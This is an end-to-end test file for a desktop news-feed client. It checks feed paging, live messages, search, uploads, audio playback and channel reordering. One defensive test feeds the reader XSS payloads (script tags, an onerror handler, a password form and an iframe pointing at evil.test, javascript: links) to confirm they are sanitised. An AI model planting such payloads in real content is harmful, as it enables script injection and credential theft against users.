// The signed-in workspace, end to end against the real program and the service stand-in: channels
// and counts, the feed and its paging, live messages, the reader, filters, search, the avatar
// upload, attachments and the now-playing bar, hostile message bodies and channel reordering.
import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import { existsSync, readFileSync, readdirSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import { join } from 'node:path';
import { invokeFrom, logTail, openedAddresses, pageAt, startSession, stopSession, waitFor } from '../lib/harness.mjs';
import { pointerDrag, visibleWindows } from '../lib/windows.mjs';

const SEEDED_NEWEST = 1060;
const SEEDED_OLDEST = 1001;
const PAGE_SIZE = 50;

let session;
let page;

/** The program's settings.json below a session's folders. */
function settingsFile(temp) {
  const config = join(temp, 'config');
  const path = join(
    config,
    readdirSync(config).find((name) => existsSync(join(config, name, 'settings.json'))),
    'settings.json',
  );
  return {
    read: () => JSON.parse(readFileSync(path, 'utf8')),
    write: (value) => writeFileSync(path, JSON.stringify(value, null, 2)),
  };
}

const opened = () => openedAddresses(session);

async function service(path, body) {
  const response = await fetch(session.serviceUrl + path, {
    method: body === undefined ? 'GET' : 'POST',
    headers: { 'content-type': 'application/json' },
    body: body === undefined ? undefined : JSON.stringify(body),
  });
  return response.json();
}

const historyRequests = async () => (await service('/__control/requests')).filter((r) => r.path === '/api/messages');

const cardIds = () => page.$$eval('.feed-card', (cards) => cards.map((c) => Number(c.dataset.messageId)));

function describe() {
  return `--- program log ---\n${logTail(session.logPath)}`;
}

async function openWorkspace() {
  await page.reload();
  page = await pageAt(session, '/index.html');
  await page.waitForSelector('.app-shell .feed-card', { timeout: 20000 });
}

before(async () => {
  session = await startSession();
  page = await pageAt(session, '/index.html');
  await invokeFrom(page, 'login', { server: session.serviceUrl, username: 'demo', password: 'demo123' });
  await openWorkspace();
});

after(async () => {
  if (session) await stopSession(session);
});

test('channels carry their counts and the feed lists the newest first', async () => {
  const channels = await page.$$eval('.channel-item', (rows) =>
    rows.map((row) => ({
      name: row.querySelector('.nav-label').textContent.trim(),
      count: Number(row.querySelector('.nav-count')?.textContent),
    })),
  );
  const served = await (
    await fetch(`${session.serviceUrl}/api/channels`, { headers: { authorization: 'Bearer demo-token' } })
  ).json();
  assert.deepEqual(
    channels,
    served.map((c) => ({ name: c.name, count: c.message_count })),
  );
  const all = await page.$eval('.nav-item:first-child .nav-count', (e) => Number(e.textContent));
  assert.equal(
    all,
    served.reduce((sum, c) => sum + c.message_count, 0),
  );

  const ids = await cardIds();
  assert.equal(ids[0], SEEDED_NEWEST);
  assert.deepEqual(
    ids,
    [...ids].sort((a, b) => b - a),
  );
  assert.equal(await page.textContent('.feed-count'), `${ids.length} 篇内容`);
  assert.equal(await page.textContent('.feed-head h1'), '全部资讯');
});

test('scrolling near the bottom loads the older page once, then the tip goes', async () => {
  await service('/__control/clear-requests', {});
  const before = await cardIds();
  assert.equal(before.length, PAGE_SIZE);
  await page.$eval('.feed-pane', (pane) => pane.scrollTo(0, pane.scrollHeight));
  await waitFor('the older page', async () => (await cardIds()).length === SEEDED_NEWEST - SEEDED_OLDEST + 1, {
    describe,
  });
  const older = await historyRequests();
  assert.equal(older.length, 1, JSON.stringify(older));
  assert.match(older[0].query, new RegExp(`before_id=${Math.min(...before)}`));
  assert.equal(await page.$('text=继续下滑加载更早资讯'), null);
  await page.$eval('.feed-pane', (pane) => pane.scrollTo(0, 0));
});

test('a live message adds a card on top and a fresh timeline item', async () => {
  const published = await service('/__control/publish', {
    title: '端到端实时快讯',
    body: '实时到达的正文',
    channel_id: 1,
    level: 'urgent',
    created_at: new Date().toISOString(),
  });
  await waitFor('the live card', async () => (await cardIds())[0] === published.id, { describe });
  await page.waitForSelector(`.flash-item.fresh[data-flash-id="${published.id}"]`);
  assert.equal(await page.textContent('.urgent-title'), '端到端实时快讯');
});

test('a card opens the reader and Escape closes it', async () => {
  await page.click(`.feed-card[data-message-id="${SEEDED_NEWEST}"]`);
  await page.waitForSelector('.reader-panel .reader-title');
  const title = await page.textContent('.reader-title');
  const cardTitle = await page.textContent(`.feed-card[data-message-id="${SEEDED_NEWEST}"] .card-title`);
  assert.equal(title, cardTitle);
  assert.equal(
    await page.$(`.feed-card[data-message-id="${SEEDED_NEWEST}"] .unread-dot`),
    null,
    'opening marks the message read',
  );
  await page.keyboard.press('Escape');
  await page.waitForSelector('.reader-overlay', { state: 'detached' });
});

test('unread-only and the library filters narrow the loaded cards', async () => {
  await page.click('.header-actions .icon-button[title="只看未读"]');
  await waitFor('unread only', async () => !(await cardIds()).includes(SEEDED_NEWEST));
  assert.equal(await page.getAttribute('.feed-head-actions .pill-button:last-child', 'class'), 'pill-button active');
  await page.click('.feed-head-actions .pill-button:last-child');
  await waitFor('all cards again', async () => (await cardIds()).includes(SEEDED_NEWEST));

  const later = SEEDED_NEWEST - 1;
  await page.click(`.feed-card[data-message-id="${later}"] .mini-button`);
  await page.click('.nav-item:has-text("稍后阅读")');
  await waitFor('the read-later list', async () => JSON.stringify(await cardIds()) === JSON.stringify([later]));
  assert.equal(await page.textContent('.feed-head h1'), '稍后阅读');
  assert.equal(await page.textContent('.nav-item:has-text("稍后阅读") .nav-count'), '1');
  await page.click('.nav-item:has-text("我的收藏")');
  await page.waitForSelector('.empty-card');
  assert.equal(await page.textContent('.empty-card p'), '还没有收藏的资讯');
  await page.click('.nav-item:has-text("我的收藏")');
  await waitFor('all cards again', async () => (await cardIds()).length > 1);
});

test('Enter in the search box searches the service', async () => {
  await service('/__control/clear-requests', {});
  await page.fill('.global-search input', '充电');
  await page.press('.global-search input', 'Enter');
  await waitFor('the search heading', async () => (await page.textContent('.feed-head h1')) === '搜索：充电');
  // The heading shows the query at once; the request reaches the service after it.
  await waitFor(
    'the search request at the service',
    async () => (await historyRequests()).some((r) => decodeURIComponent(r.query).includes('q=充电')),
    { describe: async () => JSON.stringify(await historyRequests()) },
  );
  const titles = () => page.$$eval('.feed-card .card-title', (t) => t.map((e) => e.textContent));
  await waitFor(
    'the found cards alone',
    async () => {
      const shown = await titles();
      return shown.length > 0 && shown.every((t) => t.includes('充电'));
    },
    { describe: async () => (await titles()).join(' | ') },
  );
  await page.click('.search-reset');
  await waitFor('the search cleared', async () => (await page.textContent('.feed-head h1')) === '全部资讯');
});

test('a new avatar goes up through the file picker and shows at once', async () => {
  const png = readFileSync(join(import.meta.dirname, '../../ui/src/assets/generated/icon.png'));
  await page.setInputFiles('.header-actions input[type=file]', { name: 'me.png', mimeType: 'image/png', buffer: png });
  await page.waitForSelector('.toast:has-text("头像已更新")');
  const src = await page.getAttribute('.user-chip .avatar', 'src');
  assert.match(src, /^http:\/\/127\.0\.0\.1:\d+\//);
  await waitFor('the avatar picture loaded', () =>
    page.$eval('.user-chip .avatar', (img) => img.complete && img.naturalWidth > 0),
  );
  const upload = (await service('/__control/requests')).find((r) => r.path === '/api/avatars');
  assert.ok(upload, 'the upload reached the service');

  await page.setInputFiles('.header-actions input[type=file]', {
    name: 'doc.pdf',
    mimeType: 'application/pdf',
    buffer: Buffer.from('%PDF'),
  });
  await page.waitForSelector('.toast:has-text("请选择图片文件")');
});

test('a hostile message body runs nothing, restyles nothing and its links only reach the opener', async () => {
  const body = [
    '<script>window.__bodyRan = 1</script>',
    '<img src="x" onerror="window.__bodyRan = 2">',
    '<style>.app-header { display: none !important }</style>',
    '<p style="position:fixed;inset:0;background:red">cover</p>',
    '<form action="https://evil.test"><input name="pw"><button>go</button></form>',
    '<iframe src="https://evil.test"></iframe>',
    '<svg><script>window.__bodyRan = 3</script></svg>',
    '<div class="reader-overlay toast-stack">fake layer</div>',
    '[脚本](javascript:window.__bodyRan=4) [数据](data:text/html,x)',
    '[外链](https://example.com/a?b=1&c=%E4%B8%AD)',
  ].join('\n\n');
  const message = await service('/__control/publish', { title: '恶意正文', body, channel_id: 1 });
  await waitFor('the card', async () => (await cardIds()).includes(message.id), { describe });
  const headerBefore = await page.$eval('.app-header', (e) => getComputedStyle(e).display);
  await page.click(`.feed-card[data-message-id="${message.id}"]`);
  await page.waitForSelector('.reader-panel .markdown-body[aria-busy="false"]');
  const inside = await page.$eval('.markdown-body', (root) => ({
    banned: root.querySelectorAll('script, style, form, input, button, iframe, svg, [style], [onerror]').length,
    classes: [...root.querySelectorAll('[class]')].map((e) => e.className),
    hrefs: [...root.querySelectorAll('a')].map((a) => a.getAttribute('href')),
    ran: window.__bodyRan ?? null,
    header: getComputedStyle(document.querySelector('.app-header')).display,
  }));
  assert.deepEqual(inside, {
    banned: 0,
    classes: [],
    hrefs: [null, null, 'https://example.com/a?b=1&c=%E4%B8%AD'],
    ran: null,
    header: headerBefore,
  });

  const address = page.url();
  await page.click('.markdown-body a:has-text("脚本")');
  await page.click('.markdown-body a:has-text("外链")');
  await waitFor('the opener', () => opened().includes('https://example.com/a?b=1&c=%E4%B8%AD'), {
    describe: async () => `opened: ${JSON.stringify(opened())}\n${describe()}`,
  });
  assert.equal(page.url(), address);
  assert.equal(await page.evaluate(() => window.__bodyRan ?? null), null);
  assert.deepEqual(opened(), ['https://example.com/a?b=1&c=%E4%B8%AD']);
  await page.keyboard.press('Escape');
  await page.waitForSelector('.reader-overlay', { state: 'detached' });
});

/** A quiet one-minute WAV, long enough to still play when a slow machine reaches the checks. */
function minuteOfAudio() {
  const rate = 8000;
  const samples = Buffer.alloc(rate * 60, 0x80);
  const header = Buffer.alloc(44);
  header.write('RIFF', 0);
  header.writeUInt32LE(36 + samples.length, 4);
  header.write('WAVEfmt ', 8);
  header.writeUInt32LE(16, 16);
  header.writeUInt16LE(1, 20);
  header.writeUInt16LE(1, 22);
  header.writeUInt32LE(rate, 24);
  header.writeUInt32LE(rate, 28);
  header.writeUInt16LE(1, 32);
  header.writeUInt16LE(8, 34);
  header.write('data', 36);
  header.writeUInt32LE(samples.length, 40);
  return Buffer.concat([header, samples]);
}

async function serveAudio() {
  const wav = minuteOfAudio();
  const server = createServer((_request, response) => {
    response.writeHead(200, { 'content-type': 'audio/wav', 'content-length': wav.length });
    response.end(wav);
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { server, url: `http://127.0.0.1:${server.address().port}/minute.wav`, size: wav.length };
}

test('an attachment plays on after the reader closes, in the now-playing bar', async (t) => {
  const audio = await serveAudio();
  t.after(() => audio.server.close());
  const message = await service('/__control/publish', {
    title: '语音播报测试',
    body: '带音频的资讯',
    channel_id: 2,
    audio: { id: 'e2e-audio', url: audio.url, name: '播报.wav', size: audio.size, mime: 'audio/wav' },
  });
  await waitFor('the card', async () => (await cardIds()).includes(message.id), { describe });
  await page.click(`.feed-card[data-message-id="${message.id}"]`);
  await page.click('.reader-panel .audio-toggle');
  await page.waitForSelector('.reader-panel .audio-toggle[title="暂停"]');
  await page.waitForSelector('.audio-dock .audio-dock-title:has-text("语音播报测试")');

  await page.keyboard.press('Escape');
  await page.waitForSelector('.reader-confirm-card:has-text("音频还在播放")');
  await page.keyboard.press('Escape');
  assert.ok(await page.$('.reader-confirm'), 'Escape leaves the question open');
  await page.click('.reader-confirm-actions .primary-button');
  await page.waitForSelector('.reader-overlay', { state: 'detached' });
  assert.equal(await page.getAttribute('.audio-dock .audio-toggle', 'title'), '暂停');

  // Marked for background play: reopening and closing no longer asks.
  await page.click(`.feed-card[data-message-id="${message.id}"]`);
  await page.waitForSelector('.reader-panel');
  await page.keyboard.press('Escape');
  await page.waitForSelector('.reader-overlay', { state: 'detached' });

  await page.click('.audio-dock .audio-dock-icon[title="停止播放"]');
  await page.waitForSelector('.audio-dock', { state: 'detached' });
});

test('dragging a channel reorders it, saves the order and keeps it after a restart', async () => {
  const names = () => page.$$eval('.channel-item .nav-label', (rows) => rows.map((r) => r.textContent.trim()));
  const start = await names();
  await page.click('.reorder-button');
  await page.waitForSelector('.channel-item.reorderable');
  const [main] = (await visibleWindows(session.display)).sort((a, b) => b.width * b.height - a.width * a.height);
  const box = async (index) => (await page.$$('.channel-item'))[index].boundingBox();
  const from = await box(0);
  const to = await box(2);
  await pointerDrag(
    session.display,
    { x: main.x + from.x + from.width / 2, y: main.y + from.y + from.height / 2 },
    { x: 0, y: to.y - from.y + 2 },
    20,
  );
  const expected = [start[1], start[2], start[0], ...start.slice(3)];
  await waitFor('the moved channel', async () => JSON.stringify(await names()) === JSON.stringify(expected), {
    describe: async () => `names: ${JSON.stringify(await names())}`,
  });
  await page.click('.reorder-button');
  await waitFor('the saved order', () => settingsFile(session.temp).read().channel_order.length === start.length);

  // The next start runs against a new stand-in: only its address and a token it knows change.
  const dir = session.temp;
  await stopSession(session, { keepDir: true });
  session = await startSession({
    dir,
    beforeLaunch: async ({ serviceUrl }) => {
      const file = settingsFile(dir);
      file.write({ ...file.read(), server_url: serviceUrl, token: 'demo-token' });
    },
  });
  page = await pageAt(session, '/index.html');
  await page.waitForSelector('.channel-item', { timeout: 20000 });
  assert.deepEqual(await names(), expected);
});
